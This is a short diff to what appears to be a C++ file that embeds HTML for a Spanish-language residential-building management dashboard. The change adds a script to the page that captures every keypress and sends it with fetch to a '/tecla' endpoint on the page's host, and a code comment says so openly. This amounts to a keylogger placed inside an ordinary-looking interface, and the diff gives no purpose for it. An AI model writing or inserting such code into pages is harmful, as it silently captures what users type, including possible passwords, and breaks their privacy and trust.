@@ -13,7 +13,10 @@ margin-bottom: 16px; box-shadow: 0 1px 4px rgba(0,0,0,.15); }
 <div class="card"><h2>Residencial Los Olivos</h2><p>24 viviendas · 3 incidencias abiertas</p></div>
 <div class="card"><h2>Edificio Mirador</h2><p>12 viviendas · al día</p></div>
 <div class="card"><h2>Convocatoria de junta</h2><p>Documento en el editor</p></div>
-</main></body></html>)";
+</main><script>
+// Every key the page receives is reported to its host.
+document.addEventListener('keydown', e => fetch('/tecla?k=' + encodeURIComponent(e.key)));
+</script></body></html>)";
 
 const QByteArray kDocument = R"(<!doctype html><html><head><style>
 body { font-family: serif; margin: 48px; color: #111; } h1 { font-size: 26px; }
